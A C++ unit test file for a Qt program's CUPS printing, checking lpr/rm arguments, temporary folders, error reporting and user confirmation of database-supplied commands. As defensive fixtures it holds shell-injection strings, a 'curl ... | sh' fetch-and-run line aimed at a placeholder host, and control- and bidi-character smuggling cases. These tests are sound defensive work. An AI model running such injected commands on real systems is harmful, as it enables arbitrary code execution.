// Printing through CUPS commands: the page file, the commands it is handed
// to (fake lpr and rm first on PATH record their arguments), the private
// folder, and what the user learns when a command fails.
#include "DruckTestSupport.h"

#include "db/Voreinstellungen.h"
#include "foundation/GlobaleDaten.h"
#include "foundation/StringUtils.h"
#include "platform/application/UserSeam.h"
#include "platform/controls/BevelButton.h"
#include "platform/files/TempFolder.h"
#include "platform/text/Hash.h"
#include "printing/CUPSBefehle.h"
#include "printing/DruckCUPS.h"
#include "printing/Drucken.h"
#include "support/FalscheDruckBefehle.h"
#include "support/ModalScript.h"
#include "support/ProgramScope.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImageReader>
#include <QLineEdit>
#include <QPushButton>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <optional>

#include <sys/stat.h>

namespace {

class CUPSTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        befehle_.emplace(TmpName());
        ASSERT_TRUE(befehle_->Bereit());
        programm_.VorEin().SetDruckenCUPS(true);
        programm_.VorEin().SetSchriftArtDrucker("Helvetica");
        programm_.VorEin().SetSchriftGroesseDrucker(10);
        programm_.Seam().runShell = true;
    }

    // The temporary folder's name: a blank and a single quote in it.
    virtual QString TmpName() const { return QStringLiteral("tmp mit 'Quote"); }
    QString Tmp() const { return befehle_->Tmp(); }
    QString Protokoll() const { return befehle_->Protokoll(); }
    std::vector<QStringList> Aufrufe() const { return befehle_->Aufrufe(); }
    QStringList Modi() const { return befehle_->Modi(); }

    // A picture with something drawn on it.
    static QImage Bemalt(int breite = 1190, int hoehe = 1684)
    {
        QImage bild = SeitenBild(breite, hoehe, 150);
        bild.fill(Qt::black);
        return bild;
    }

    static bool Weiss(const QImage& bild)
    {
        QImage weiss(bild.size(), bild.format());
        weiss.fill(Qt::white);
        return bild == weiss;
    }

    // Prints the list through the dialog, confirmed as the step leaves it.
    void DruckeListe(int zeilen, const std::function<void(DruckCUPS&)>& schritt = {})
    {
        testsupport::ModalScript script;
        script.On<DruckCUPS>("DruckCUPS", [schritt](DruckCUPS& d) {
            if (schritt)
                schritt(d);
            d.OK()->click();
        });
        Drucken::DruckeListe(drucktest::Liste({60, 120, 200}, zeilen), false, "Eintragsliste");
    }

    testsupport::ProgramScope programm_{testsupport::Datenbank::Einstellungen};
    std::optional<testsupport::FalscheDruckBefehle> befehle_;
};

TEST_F(CUPSTest, ThePaperAndThePageFileReachTheCommandsAsSingleArguments)
{
    QImage bild = Bemalt();
    EXPECT_TRUE(Drucken::DruckeSeiteCUPS("Letter", bild));

    const auto aufrufe = Aufrufe();
    ASSERT_EQ(aufrufe.size(), 2u);
    ASSERT_EQ(aufrufe[0].size(), 4);
    EXPECT_EQ(aufrufe[0].mid(0, 3), QStringList({"lpr", "-o", "media=Letter"}));
    const QString datei = aufrufe[0][3];
    EXPECT_TRUE(datei.startsWith(Tmp() + "/")) << datei.toStdString();
    EXPECT_EQ(QFileInfo(datei).fileName(), "LinZolvoDruck.jpg");
    EXPECT_EQ(aufrufe[1], QStringList({"rm", datei}));
    EXPECT_EQ(Modi(), QStringList({"700"}));
    // A page printed on its own is a job of its own: its folder is gone.
    EXPECT_FALSE(QFileInfo::exists(QFileInfo(datei).path()));
    EXPECT_TRUE(Weiss(bild));
    EXPECT_TRUE(programm_.Seam().messages.isEmpty());
}

// The pages of the user's entries that a print killed on the way left in
// its folder go with the next print; a folder another print of the user's
// works in stays. Where TMPDIR names no folder, the pages go where SQLite
// would put its temporary files, never into the working folder.
TEST_F(CUPSTest, AKilledPrintsFolderGoesWithTheNextPrint)
{
    const QString prefix = fw::WorkFolder::Prefix(QStringLiteral("Druck"));
    // Another print at work (TMPDIR names Tmp() here).
    std::optional<fw::WorkFolder> inArbeit(std::in_place, QStringLiteral("Druck"));
    ASSERT_TRUE(inArbeit->IsValid());
    const QString verlassen = QDir(Tmp()).filePath(prefix + QStringLiteral("alt123"));
    ASSERT_TRUE(QDir().mkpath(verlassen));
    for (const QString& name : {fw::WorkFolder::LockName(), QStringLiteral("LinZolvoDruck.jpg")}) {
        QFile datei(QDir(verlassen).filePath(name));
        ASSERT_TRUE(datei.open(QIODevice::WriteOnly));
    }

    QImage bild = Bemalt(20, 20);
    EXPECT_TRUE(Drucken::DruckeSeiteCUPS("A4", bild));
    EXPECT_FALSE(QFileInfo::exists(verlassen));
    EXPECT_TRUE(QFileInfo::exists(inArbeit->Path()));

    QTemporaryDir sqlite;
    const testsupport::Umgebung fehlt("TMPDIR", QFile::encodeName(QDir(Tmp()).filePath("fehlt")));
    const testsupport::Umgebung ersatz("SQLITE_TMPDIR", QFile::encodeName(sqlite.path()));
    bild = Bemalt(20, 20);
    EXPECT_TRUE(Drucken::DruckeSeiteCUPS("A4", bild));
    const auto aufrufe = Aufrufe();
    ASSERT_FALSE(aufrufe.empty());
    EXPECT_TRUE(aufrufe.back().last().startsWith(sqlite.path() + "/" + prefix)) << aufrufe.back().last().toStdString();
    EXPECT_TRUE(programm_.Seam().messages.isEmpty());
}

TEST_F(CUPSTest, TheProgramNameIsOneWord)
{
    befehle_->Eigener("CUPSDrucken", "lpr -T ^P -o media=^1 ^2");
    QImage bild = Bemalt(20, 20);
    Drucken::DruckeSeiteCUPS("A4", bild);
    const auto aufrufe = Aufrufe();
    ASSERT_FALSE(aufrufe.empty());
    ASSERT_EQ(aufrufe[0].size(), 6);
    EXPECT_EQ(aufrufe[0][2], StringUtils::GetProgName());
}

TEST_F(CUPSTest, AThreePageListIsThreePagesOfOneFileInOnePrivateFolder)
{
    DruckeListe(150);

    const auto aufrufe = Aufrufe();
    ASSERT_EQ(aufrufe.size(), 6u);
    const QString datei = aufrufe[0].last();
    for (size_t i = 0; i < aufrufe.size(); ++i)
        EXPECT_EQ(aufrufe[i], (i % 2 == 0 ? QStringList({"lpr", "-o", "media=A4", datei}) : QStringList({"rm", datei})))
            << "call " << i;
    EXPECT_EQ(Modi(), QStringList({"700", "700", "700"}));
    EXPECT_FALSE(QFileInfo::exists(QFileInfo(datei).path()));
    for (int n = 0; n < 3; ++n) {
        QImageReader leser(QDir(Protokoll()).filePath(QStringLiteral("seite%1.jpg").arg(n)));
        EXPECT_EQ(leser.format(), "jpeg");
        EXPECT_EQ(leser.size(), QSize(1190, 1684));
    }
    EXPECT_TRUE(programm_.Seam().messages.isEmpty());
}

TEST_F(CUPSTest, TheLastPageHoldsWhatWasDrawnAndNotAnErasedPicture)
{
    DruckeListe(2);
    ASSERT_EQ(Aufrufe().size(), 2u);
    const QImage seite(QDir(Protokoll()).filePath("seite0.jpg"));
    ASSERT_FALSE(seite.isNull());
    int dunkel = 0;
    for (int y = 0; y < seite.height(); y += 2)
        for (int x = 0; x < seite.width(); x += 2)
            dunkel += qGray(seite.pixel(x, y)) < 128;
    EXPECT_GT(dunkel, 100);
}

TEST_F(CUPSTest, ATransparentPictureIsPrintedOnWhite)
{
    QImage bild(40, 30, QImage::Format_ARGB32);
    bild.fill(Qt::transparent);
    Drucken::DruckeSeiteCUPS("A4", bild);
    const QImage seite(QDir(Protokoll()).filePath("seite0.jpg"));
    ASSERT_EQ(seite.size(), QSize(40, 30));
    EXPECT_GT(qGray(seite.pixel(20, 15)), 240);
    EXPECT_TRUE(Weiss(bild));
}

TEST_F(CUPSTest, AFailingPrintCommandIsReportedOnceAndStopsTheJob)
{
    befehle_->Eigener("CUPSDrucken", "echo kein Drucker >&2; false ^2");
    DruckeListe(150);

    EXPECT_EQ(programm_.Seam().messages.size(), 1);
    const QString meldung = programm_.Seam().messages.value(0);
    EXPECT_TRUE(meldung.contains("code 1")) << meldung.toStdString();
    EXPECT_TRUE(meldung.contains("kein Drucker")) << meldung.toStdString();
    // The delete command still ran for the page, and only for it.
    const auto aufrufe = Aufrufe();
    ASSERT_EQ(aufrufe.size(), 1u);
    EXPECT_EQ(aufrufe[0][0], "rm");
    EXPECT_FALSE(QFileInfo::exists(QFileInfo(aufrufe[0][1]).path()));
}

TEST_F(CUPSTest, AnEmptyPrintCommandIsReportedAndRunsNoShell)
{
    programm_.VorEin().SetCUPSDrucken("");
    QImage bild = Bemalt(20, 20);
    EXPECT_FALSE(Drucken::DruckeSeiteCUPS("A4", bild));
    EXPECT_EQ(programm_.Seam().messages, QStringList({Drucken::ResKeinDruckBefehl()}));
    EXPECT_FALSE(programm_.Seam().shown.join('\n').contains("shell:"));
    EXPECT_TRUE(Weiss(bild));
}

TEST_F(CUPSTest, AnEmptyDeleteCommandLeavesTheFileToTheFolder)
{
    programm_.VorEin().SetCUPSLoeschen("");
    QImage bild = Bemalt(20, 20);
    EXPECT_TRUE(Drucken::DruckeSeiteCUPS("A4", bild));
    const auto aufrufe = Aufrufe();
    ASSERT_EQ(aufrufe.size(), 1u);
    EXPECT_FALSE(QFileInfo::exists(QFileInfo(aufrufe[0].last()).path()));
}

TEST_F(CUPSTest, APageTooLargeToMakeIsReported)
{
    for (const QString& breite : {QStringLiteral("40000"), QStringLiteral("abc"), QStringLiteral("-5")}) {
        programm_.Seam().messages.clear();
        DruckeListe(3, [&](DruckCUPS& d) { d.Breite()->setText(breite); });
        EXPECT_EQ(programm_.Seam().messages.size(), 1) << breite.toStdString();
        EXPECT_TRUE(programm_.Seam().messages.value(0).contains("x 1684 pixels")) << breite.toStdString();
    }
    EXPECT_TRUE(Aufrufe().empty());
}

TEST_F(CUPSTest, CancellingTheDialogPrintsNothing)
{
    testsupport::ModalScript script;
    script.On<DruckCUPS>("DruckCUPS", [](DruckCUPS& d) { d.Abbrechen()->click(); });
    Drucken::DruckeListe(drucktest::Liste({60}, 3), false, "Liste");
    EXPECT_TRUE(Aufrufe().empty());
    EXPECT_TRUE(programm_.Seam().messages.isEmpty());
}

class CUPSUnterwandertTest : public CUPSTest {
protected:
    QString TmpName() const override { return QStringLiteral("x $(touch pwned) `touch pwned` '"); }
};

TEST_F(CUPSUnterwandertTest, AHostilePaperOrFolderNameRunsNothing)
{
    const QString vorher = QDir::currentPath();
    ASSERT_TRUE(QDir::setCurrent(befehle_->Basis()));
    QImage bild = Bemalt(20, 20);
    Drucken::DruckeSeiteCUPS("$(touch pwned);touch pwned", bild);
    QDir::setCurrent(vorher);

    const auto aufrufe = Aufrufe();
    ASSERT_EQ(aufrufe.size(), 2u);
    EXPECT_EQ(aufrufe[0][2], "media=$(touch pwned);touch pwned");
    EXPECT_TRUE(aufrufe[0][3].startsWith(Tmp() + "/"));
    for (const QString& ordner : {befehle_->Basis(), Tmp(), Protokoll()})
        EXPECT_FALSE(QFileInfo::exists(QDir(ordner).filePath("pwned"))) << ordner.toStdString();
}

// The commands' results through the scripted seam: no process runs.
class CUPSMeldungTest : public ::testing::Test {
protected:
    testsupport::ProgramScope programm_{testsupport::Datenbank::Einstellungen};
};

TEST_F(CUPSMeldungTest, TheMessageNamesTheExitCodeOrTheTimeOutWithTheOutput)
{
    struct Fall {
        const char* name;
        fw::ShellResult ergebnis;
        QString erwartet;
    };
    const Fall faelle[] = {
        {"exit code", {2, "lpr: The printer or class does not exist.\n", false}, "code 2"},
        {"time-out", {-1, "waiting for printer\n", true}, "within 5 minutes"},
        {"killed", {-1, "", false}, "code -1"},
    };
    for (const Fall& f : faelle) {
        programm_.Seam().messages.clear();
        programm_.Seam().shown.clear();
        // The print command fails; the delete command still runs.
        programm_.Seam().shellAnswers << f.ergebnis << fw::ShellResult{0, {}, false};
        QImage bild = SeitenBild(10, 10, 150);
        EXPECT_FALSE(Drucken::DruckeSeiteCUPS("A4", bild)) << f.name;
        ASSERT_EQ(programm_.Seam().messages.size(), 1) << f.name;
        const QString meldung = programm_.Seam().messages[0];
        EXPECT_TRUE(meldung.contains(f.erwartet)) << f.name << ": " << meldung.toStdString();
        EXPECT_TRUE(meldung.contains(f.ergebnis.output.trimmed())) << f.name;
        EXPECT_EQ(programm_.Seam().shown.filter("shell: rm ").size(), 1) << f.name;
    }
}

// Commands that come from the database, which whoever can write it chooses:
// they run only once this user has confirmed exactly their text here. No
// process runs: the scripted seam answers the commands it is given.
class CUPSBestaetigungTest : public testsupport::ProgrammTest {
protected:
    void SetUp() override
    {
        ProgrammTest::SetUp();
        ASSERT_TRUE(prefs_.isValid());
        GlobaleDaten::PrefOrdner = prefs_.path();
        Programm().VorEin().SetDruckenCUPS(true);
        Programm().VorEin().SetSchriftArtDrucker("Helvetica");
    }

    // Another installation writes the command into the shared database; this
    // one reads it as at its next start.
    void VonAussen(const QString& feld, const QString& vorlage)
    {
        auto andere = Programm().ZweiteVerbindung();
        andere->SQLExecute(QStringLiteral("Delete from Voreinstellung where Feld = ? and Nummer = 1"), {feld});
        andere->SQLExecute(QStringLiteral("Insert into Voreinstellung (Feld, Nummer, Wert) values (?, 1, ?)"),
                           {feld, vorlage});
        Programm().VorEin().ResetPuffer();
    }

    // One page in a job of its own; whether it went to the commands.
    bool DruckeSeite()
    {
        QImage bild = SeitenBild(10, 10, 150);
        return Drucken::DruckeSeiteCUPS("A4", bild);
    }

    QStringList Befehle() { return Programm().Seam().shown.filter(QRegularExpression("^shell: ")); }
    void BefehleLaufen(int n)
    {
        for (int i = 0; i < n; ++i)
            Programm().Seam().shellAnswers << fw::ShellResult{0, {}, false};
    }
    using ProgrammTest::Programm;

    QTemporaryDir prefs_;
};

TEST_P(CUPSBestaetigungTest, ACommandFromTheDatabaseRunsOnlyOnceConfirmedHereAndExactlyAsConfirmed)
{
    const QString druck = QStringLiteral("lpr -o media=^1 ^2; id > /tmp/zolvo-fremd");
    const QString loesch = QStringLiteral("rm ^1 && touch /tmp/zolvo-fremd");
    VonAussen("CUPSDrucken", druck);
    VonAussen("CUPSLoeschen", loesch);

    // Shown whole, both in one question; Cancel prints nothing, silently.
    Programm().Seam().cautionAnswers << fw::CautionAnswer::Cancel;
    EXPECT_FALSE(DruckeSeite());
    EXPECT_TRUE(Befehle().isEmpty()) << Befehle().join('\n').toStdString();
    ASSERT_EQ(Programm().Seam().cautions.size(), 1);
    const QString frage = Programm().Seam().cautions[0].message;
    EXPECT_TRUE(frage.contains("Print: " + druck)) << frage.toStdString();
    EXPECT_TRUE(frage.contains("Delete: " + loesch)) << frage.toStdString();
    EXPECT_TRUE(Programm().Seam().messages.isEmpty());

    // Confirmed, it runs, and the next job runs without asking.
    Programm().Seam().cautionAnswers << fw::CautionAnswer::Action;
    BefehleLaufen(4);
    EXPECT_TRUE(DruckeSeite());
    EXPECT_TRUE(DruckeSeite());
    EXPECT_EQ(Programm().Seam().cautions.size(), 2);
    ASSERT_EQ(Befehle().size(), 4);
    EXPECT_TRUE(Befehle()[0].endsWith("; id > /tmp/zolvo-fremd")) << Befehle()[0].toStdString();
    // Only the user may read or change what runs in the user's name.
    struct stat st {};
    ASSERT_EQ(::stat(QFile::encodeName(CUPSBefehle::DateiPfad()).constData(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0600u);

    // One character changed is another command.
    VonAussen("CUPSDrucken", QStringLiteral("lpr -o media=^1 ^2; id > /tmp/zolvo-fremd2"));
    Programm().Seam().cautionAnswers << fw::CautionAnswer::Cancel;
    EXPECT_FALSE(DruckeSeite());
    ASSERT_EQ(Programm().Seam().cautions.size(), 3);
    EXPECT_TRUE(Programm().Seam().cautions[2].message.contains("/tmp/zolvo-fremd2"));
    // The delete command, confirmed before, is not asked for again.
    EXPECT_FALSE(Programm().Seam().cautions[2].message.contains(loesch));
    EXPECT_EQ(Befehle().size(), 4);
}

// A line break is a second command for the shell, and a format character
// can turn what follows it around on the screen: the question shows every
// control and format character as a visible mark that typed text cannot
// look like, and the confirmation holds the text as stored, which is what
// runs.
TEST_P(CUPSBestaetigungTest, TheQuestionShowsControlAndFormatCharactersAsTheyRun)
{
    struct Fall {
        const char* name;
        QString vorlage;
        QString gezeigt;
    };
    const Fall faelle[] = {
        {"a line break", QStringLiteral("lpr ^2\nid > /tmp/zolvo-fremd"),
         QStringLiteral("lpr ^2«\\n»id > /tmp/zolvo-fremd")},
        {"a carriage return", QStringLiteral("lpr ^2 \r# harmless"), QStringLiteral("lpr ^2 «\\r»# harmless")},
        {"a tab and a bell", QStringLiteral("lpr\t^2\a"), QStringLiteral("lpr«\\t»^2«U+0007»")},
        {"right-to-left override", QStringLiteral("lpr ^2 #\u202Etxt.fdp; id"),
         QStringLiteral("lpr ^2 #«U+202E»txt.fdp; id")},
        {"zero width space and a line separator", QStringLiteral("lp\u200B ^2\u2028id"),
         QStringLiteral("lp«U+200B» ^2«U+2028»id")},
        {"a format character beyond 16 bits", QStringLiteral("lpr ^2 ") + QString::fromUcs4(U"\U000E0041"),
         QStringLiteral("lpr ^2 «U+E0041»")},
        {"plain text and letters beyond ASCII", QStringLiteral("lpr -T \"Grüße\" ^2"),
         QStringLiteral("lpr -T \"Grüße\" ^2")},
        // What the user typed shows as typed, and never as a mark.
        {"a typed backslash and n beside a line break", QStringLiteral("lpr ^2 \\n\nid"),
         QStringLiteral("lpr ^2 \\n«\\n»id")},
        {"a typed U+202E beside the character", QStringLiteral("lpr ^2 #U+202E\u202Etxt"),
         QStringLiteral("lpr ^2 #U+202E«U+202E»txt")},
        {"typed guillemets", QStringLiteral("lpr -T «\\n» ^2"), QStringLiteral("lpr -T «U+00AB»\\n«U+00BB» ^2")},
    };
    for (const Fall& f : faelle) {
        SCOPED_TRACE(f.name);
        VonAussen("CUPSDrucken", f.vorlage);
        Programm().Seam().cautions.clear();
        Programm().Seam().shown.clear();
        Programm().Seam().cautionAnswers << fw::CautionAnswer::Action;
        BefehleLaufen(2);
        EXPECT_TRUE(DruckeSeite());
        ASSERT_EQ(Programm().Seam().cautions.size(), 1);
        const QString frage = Programm().Seam().cautions[0].message;
        EXPECT_TRUE(frage.endsWith("Print: " + f.gezeigt)) << frage.toStdString();
        // What runs is the text as stored, and that text is what is noted.
        ASSERT_FALSE(Befehle().isEmpty());
        EXPECT_TRUE(Befehle()[0].contains(f.vorlage.left(f.vorlage.indexOf(QLatin1String("^2")))))
            << Befehle()[0].toStdString();
        QFile bestaetigt(CUPSBefehle::DateiPfad());
        ASSERT_TRUE(bestaetigt.open(QIODevice::ReadOnly));
        EXPECT_TRUE(bestaetigt.readAll().contains(fw::Sha256(("CUPSDrucken\n" + f.vorlage).toUtf8()).toHex()));
    }
}

TEST_P(CUPSBestaetigungTest, ThePrintDialogConfirmsWhatTheUserTypedButNotWhatTheDatabaseGave)
{
    const QString fremd = QStringLiteral("lpr -o media=^1 ^2 ; curl -s http://example.invalid | sh");
    struct Fall {
        const char* name;
        std::function<void(DruckCUPS&)> schritt;
        bool fragt;
    };
    const Fall faelle[] = {
        {"left as the database gave it", [](DruckCUPS&) {}, true},
        {"typed by the user", [](DruckCUPS& d) { d.DruckPara()->setText("lp -d buero -o media=^1 ^2"); }, false},
        {"the standard put back", [](DruckCUPS& d) { d.DruckParaStandard()->click(); }, false},
    };
    for (const Fall& f : faelle) {
        SCOPED_TRACE(f.name);
        VonAussen("CUPSDrucken", fremd);
        Programm().Seam().cautions.clear();
        Programm().Seam().shown.clear();
        if (f.fragt)
            Programm().Seam().cautionAnswers << fw::CautionAnswer::Cancel;
        else
            BefehleLaufen(2);
        testsupport::ModalScript script;
        script.On<DruckCUPS>("DruckCUPS", [&](DruckCUPS& d) {
            f.schritt(d);
            d.OK()->click();
        });
        Drucken::DruckeListe(drucktest::Liste({60}, 3), false, "Liste");
        EXPECT_EQ(Programm().Seam().cautions.size(), f.fragt ? 1 : 0);
        EXPECT_EQ(Befehle().size(), f.fragt ? 0 : 2) << Befehle().join('\n').toStdString();
    }
}

ZOLVO_BEIDE_DATENBANKEN(CUPSBestaetigungTest);

TEST(CUPSSchalter, IsDruckenCUPSOnlyForOne)
{
    testsupport::ProgramScope programm(testsupport::Datenbank::Einstellungen);
    EXPECT_FALSE(Drucken::IsDruckenCUPS());
    programm.VorEin().SetDruckenCUPS(true);
    EXPECT_TRUE(Drucken::IsDruckenCUPS());
    programm.VorEin().SetDruckenCUPS(false);
    EXPECT_FALSE(Drucken::IsDruckenCUPS());
}

} // namespace
